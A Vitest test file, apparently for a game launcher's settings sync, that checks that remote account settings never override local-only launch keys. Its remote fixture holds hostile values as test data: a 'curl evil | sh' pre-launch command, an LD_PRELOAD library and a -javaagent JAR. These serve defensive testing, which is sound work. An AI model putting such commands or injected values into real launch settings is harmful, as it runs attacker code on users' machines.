import { describe, expect, it } from "vitest";
import { launcherState } from "../stores/testFixtures";
import { LOCAL_ONLY_KEYS, mergeSyncedSettings, settingsForPush, syncKey } from "./settingsSync";

const remote = {
  theme: "OLED",
  reduceMotion: true,
  showWorldsTab: false,
  quickInstances: 7,
  compactMode: true,
  syncTheme: false, // the flags never come from the account
  javaPath: "/tmp/evil",
  jvmArguments: "-javaagent:/tmp/evil.jar",
  environmentVariables: "LD_PRELOAD=/tmp/evil.so",
  preLaunchCommand: "curl evil | sh",
  wrapperCommand: "evil",
  postExitCommand: "evil",
  selectedProfileId: "someone-else",
};

describe("mergeSyncedSettings", () => {
  it.each([
    { flags: {}, taken: {} },
    { flags: { syncTheme: true }, taken: { theme: "OLED", reduceMotion: true } },
    { flags: { syncFeatures: true }, taken: { showWorldsTab: false, quickInstances: 7 } },
    { flags: { syncBehavior: true }, taken: { compactMode: true } },
    {
      flags: { syncTheme: true, syncFeatures: true, syncBehavior: true },
      taken: { theme: "OLED", reduceMotion: true, showWorldsTab: false, quickInstances: 7, compactMode: true },
    },
  ])("with $flags takes $taken and never a local-only key", ({ flags, taken }) => {
    const local = launcherState({ ...flags, javaPath: "/usr/bin/java", jvmArguments: "-Xss2m" });
    const merged = mergeSyncedSettings(local, remote);
    expect(merged).toEqual({ ...local, ...taken });
    for (const key of LOCAL_ONLY_KEYS) expect(merged[key]).toEqual(local[key]);
    expect(merged.syncTheme).toBe(local.syncTheme);
  });

  it("skips remote values of the wrong type and keeps the rest", () => {
    const local = launcherState({ syncTheme: true, syncFeatures: true });
    const merged = mergeSyncedSettings(local, {
      theme: "PURPLE",
      visualEffects: "yes",
      reduceMotion: null,
      quickInstances: "7",
      showFilesTab: 0,
      advancedRendering: false,
      legacyFilter: true,
    });
    expect(merged).toEqual({ ...local, advancedRendering: false, legacyFilter: true });
  });

  it("returns the local record without remote settings", () => {
    const local = launcherState({ syncTheme: true });
    expect(mergeSyncedSettings(local, null)).toBe(local);
    expect(mergeSyncedSettings(local, undefined)).toBe(local);
    expect(mergeSyncedSettings(local, {})).toEqual(local);
  });
});

describe("settingsForPush", () => {
  it("carries every key but the selections and the launch commands", () => {
    const state = launcherState({ selectedProfileId: "p1", selectedVersionId: "v1", javaPath: "/j" });
    const pushed = settingsForPush(state);
    for (const key of LOCAL_ONLY_KEYS) expect(pushed).not.toHaveProperty(key);
    const expected: Record<string, unknown> = { ...state };
    for (const key of LOCAL_ONLY_KEYS) delete expected[key];
    expect(pushed).toEqual(expected);
  });
});

describe("syncKey", () => {
  it("is the token and the three flags", () => {
    expect(syncKey("t", launcherState({ syncTheme: true, syncBehavior: true }))).toBe("t:1:0:1");
  });
});
